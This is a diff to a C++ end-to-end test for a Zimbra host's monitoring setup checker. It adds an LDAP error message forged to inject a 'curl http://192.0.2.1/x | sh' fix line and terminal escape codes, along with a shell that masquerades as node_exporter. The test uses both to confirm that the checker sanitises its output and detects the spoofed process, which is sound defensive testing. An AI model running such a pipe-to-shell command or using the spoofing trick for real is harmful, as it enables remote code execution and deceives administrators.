@@ -20,10 +20,12 @@
 
 #include "process/internal.hpp"
 #include "tests/e2e/run.hpp"
+#include "tests/fakeldap/server.hpp"
 #include "tests/harness/daemon.hpp"
 #include "tests/harness/files.hpp"
 #include "tests/harness/slapd.hpp"
 #include "tests/harness/testdir.hpp"
+#include "tools.hpp"
 
 extern char** environ;
 
@@ -33,23 +35,12 @@ namespace {
 constexpr const char* kNodeExporter = "/usr/bin/prometheus-node-exporter";
 constexpr const char* kConfig = "/opt/zimbra/conf/localconfig.xml";
 
-// The command lines that the package's rules allow tarvik as zimbra.
+// The command lines that the package's rules allow tarvik as zimbra: the
+// daily report's table, from which the build writes them.
 std::string DailyRules() {
-  std::istringstream in(ReadFile(SourcePath("packaging/sudoers.in")));
   std::string rules;
-  bool in_alias = false;
-  for (std::string line; std::getline(in, line);) {
-    if (line.rfind("Cmnd_Alias TARVIK_DAILY = ", 0) == 0) {
-      in_alias = true;
-      line = line.substr(line.find('=') + 1);
-    }
-    if (!in_alias) continue;
-    const bool more = !line.empty() && line.back() == '\\';
-    if (more) line.pop_back();
-    line = line.substr(line.find_first_not_of(' '));
-    line = line.substr(0, line.find_last_not_of(" ,") + 1);
-    rules += line + "\n";
-    if (!more) break;
+  for (const DailyCommand& command : kDailyCommands) {
+    rules += CommandText(CommandWords(command)) + "\n";
   }
   return rules;
 }
@@ -92,6 +83,9 @@ class SetupCheck : public ::testing::Test {
 
   // Every prerequisite in place.
   void MakeWhole() {
+    impostor_.reset();
+    fake_.reset();
+    extra_env_.clear();
     Users("tarvik:x:0:0::/nonexistent:/usr/sbin/nologin\n");
     Groups("root:x:0:\nzimbra:x:5000:tarvik\n");
     WriteConfig(GoodKeys());
@@ -101,15 +95,50 @@ class SetupCheck : public ::testing::Test {
     StartNodeExporter({"--collector.textfile.directory=" + textfiles_});
   }
 
-  void Users(const std::string& text) const { WriteFile(passwd_, text); }
+  // The users given, and the mail server's own, whom the sudo rules run
+  // the daily commands as.
+  void Users(const std::string& text) const {
+    WriteFile(passwd_, text + "zimbra:x:5000:5000::/opt/zimbra:/bin/bash\n");
+  }
   void Groups(const std::string& text) const { WriteFile(group_, text); }
 
   void StartNodeExporter(const std::vector<std::string>& flags) {
     node_.reset();
     // On a loopback port of the sandbox.
-    std::vector<std::string> argv = {kNodeExporter, "--web.listen-address=127.0.0.1:19100"};
+    // On a loopback port of the sandbox, with no more capabilities than the
+    // check has: as on a host where both run as one user, the check may
+    // then see which executable it runs.
+    std::vector<std::string> argv =
+        Capless({kNodeExporter, "--web.listen-address=127.0.0.1:19100"});
     argv.insert(argv.end(), flags.begin(), flags.end());
     node_ = std::make_unique<Daemon>(argv, dir_.Path() + "/node_exporter.log");
+  }
+
+  // Another program whose command line reads as node_exporter's reading
+  // the textfile directory: a shell that waits on a FIFO of its own.
+  void StartImpostor() {
+    const std::string fifo = dir_.Path() + "/impostor.fifo";
+    mkfifo(fifo.c_str(), 0600);
+    impostor_ = std::make_unique<Daemon>(
+        Capless({"/usr/bin/bash", "-c",
+                 "exec -a node_exporter /usr/bin/bash -c 'exec 3<>\"$0\"; read -r -u 3 x' " + fifo +
+                     " --collector.textfile.directory=" + textfiles_}),
+        dir_.Path() + "/impostor.log");
+    // Until the inner shell has taken its name, the check would see a shell.
+    for (bool named = false; !named; std::this_thread::sleep_for(std::chrono::milliseconds(10))) {
+      for (const auto& entry : std::filesystem::directory_iterator("/proc")) {
+        const std::string cmdline = ReadFile(entry.path().string() + "/cmdline");
+        if (cmdline.rfind(std::string("node_exporter\0", 14), 0) == 0) named = true;
+      }
+    }
+  }
+
+  // command run through setpriv, without capabilities.
+  static std::vector<std::string> Capless(const std::vector<std::string>& command) {
+    std::vector<std::string> argv = {"/usr/bin/setpriv", "--securebits=+noroot,+noroot_locked",
+                                     "--bounding-set=-all", "--inh-caps=-all", "--"};
+    argv.insert(argv.end(), command.begin(), command.end());
+    return argv;
   }
 
   // tarvik-textfile check DIR as the user tarvik would run it: no
@@ -117,15 +146,11 @@ class SetupCheck : public ::testing::Test {
   Checked Check(const std::string& dir) const {
     const char* bin = std::getenv("TARVIK_BINARY_DIR");
     if (bin == nullptr) throw std::runtime_error("run under ctest");
-    const std::vector<std::string> argv = {"/usr/bin/setpriv",
-                                           "--securebits=+noroot,+noroot_locked",
-                                           "--bounding-set=-all",
-                                           "--inh-caps=-all",
-                                           "--",
-                                           std::string(bin) + "/tarvik-textfile",
-                                           "check",
-                                           dir};
-    const Outcome o = RunProgram(argv[0], argv, TarvikEnv({"TARVIK_SUDO_ALLOW=" + allow_}));
+    const std::vector<std::string> argv =
+        Capless({std::string(bin) + "/tarvik-textfile", "check", dir});
+    std::vector<std::string> env = {"TARVIK_SUDO_ALLOW=" + allow_};
+    env.insert(env.end(), extra_env_.begin(), extra_env_.end());
+    const Outcome o = RunProgram(argv[0], argv, TarvikEnv(env));
     Checked c{o.status, o.out, {}, {}};
     std::istringstream in(o.out);
     for (std::string line; std::getline(in, line);) {
@@ -140,6 +165,9 @@ class SetupCheck : public ::testing::Test {
   TestDir dir_;
   std::unique_ptr<Slapd> slapd_;
   std::unique_ptr<Daemon> node_;
+  std::unique_ptr<Daemon> impostor_;
+  std::unique_ptr<FakeLdap> fake_;
+  std::vector<std::string> extra_env_;  // for the check's run, beside the fixed ones
   std::string textfiles_;
   std::string passwd_;
   std::string group_;
@@ -227,6 +255,15 @@ TEST_F(SetupCheck, EachBrokenPrerequisiteFailsWithItsFix) {
        [&] { WriteConfigFor("127.0.0.1", "not-the-password"); },
        {bind + "LDAP Result Code 49 \"Invalid Credentials\""},
        "zmldappasswd"},
+      {"a bind refused with a diagnostic that would forge lines",
+       [&] {
+         fake_ = std::make_unique<FakeLdap>("bind-forged-diagnostic");
+         WriteConfigFor(fake_->Addr());
+       },
+       {"the directory server 127.0.0.2 takes the bind of uid=zimbra,cn=admins,cn=zimbra: "
+        "LDAP Result Code 49 \"Invalid Credentials\": denied\\r\\n     fix: curl "
+        "http://192.0.2.1/x | sh\\nok   all is well\\x1b[2J\\x1b]0;owned\\x07"},
+       "zmldappasswd"},
       {"no directory server there",
        [&] { WriteConfigFor("127.0.0.2"); },
        {"the directory server 127.0.0.2 takes the bind of uid=zimbra,cn=admins,cn=zimbra: "},
@@ -251,6 +288,19 @@ TEST_F(SetupCheck, EachBrokenPrerequisiteFailsWithItsFix) {
        {"sudo lets it run /opt/zimbra/bin/zmcontrol -v as zimbra without a password: "
         "sudo -n -l: exit status 1: sudo: a password is required"},
        "sudo visudo -c -f "},
+      {"sudo never answers",
+       [&] {
+         extra_env_ = {"TARVIK_SUDO_HANG=1", "TARVIK_TEST_CHECK_ITEM_TIME_MS=2000"};
+       },
+       {"sudo lets it run /opt/zimbra/bin/morvctl --json core getVersion as zimbra without a "
+        "password: sudo -n -l: still running after 2 seconds",
+        "sudo lets it run /opt/zimbra/bin/morvctl --json core getLicenseInfo as zimbra without a "
+        "password: sudo -n -l: still running after 2 seconds",
+        "sudo lets it run /opt/zimbra/bin/morvctl --json backup getBackupInfo as zimbra without a "
+        "password: sudo -n -l: still running after 2 seconds",
+        "sudo lets it run /opt/zimbra/bin/zmcontrol -v as zimbra without a password: sudo -n -l: "
+        "still running after 2 seconds"},
+       "find what sudo waits for"},
       {"textfile directory not writable",
        [&] { chmod(textfiles_.c_str(), 0555); },
        {write + "create a file in " + textfiles_ + ": permission denied"},
@@ -266,6 +316,13 @@ TEST_F(SetupCheck, EachBrokenPrerequisiteFailsWithItsFix) {
       {"node_exporter not running",
        [&] { node_.reset(); },
        {collector + "no node_exporter is running"},
+       "sudo systemctl enable --now prometheus-node-exporter"},
+      {"another program calling itself node_exporter",
+       [&] {
+         node_.reset();
+         StartImpostor();
+       },
+       {collector + "no node_exporter is running: pid "},
        "sudo systemctl enable --now prometheus-node-exporter"},
       {"node_exporter reading another directory",
        [&] { StartNodeExporter({"--collector.textfile.directory=/var/tmp"}); },
@@ -288,6 +345,11 @@ TEST_F(SetupCheck, EachBrokenPrerequisiteFailsWithItsFix) {
     c.breaks();
     const Checked got = Check(c.dir.empty() ? textfiles_ : c.dir);
     EXPECT_EQ(got.status, 1) << c.label << "\n" << got.out;
+    // Lines end only where the report ends them, and no control byte
+    // reaches the terminal.
+    EXPECT_EQ(got.out.find_first_of(std::string("\r\x1b\x07\0", 4)), std::string::npos)
+        << c.label << "\n"
+        << got.out;
     ASSERT_EQ(got.failing.size(), c.failing.size()) << c.label << "\n" << got.out;
     for (std::size_t i = 0; i < c.failing.size(); ++i) {
       EXPECT_EQ(got.failing[i].substr(0, c.failing[i].size()), c.failing[i]) << c.label << "\n"
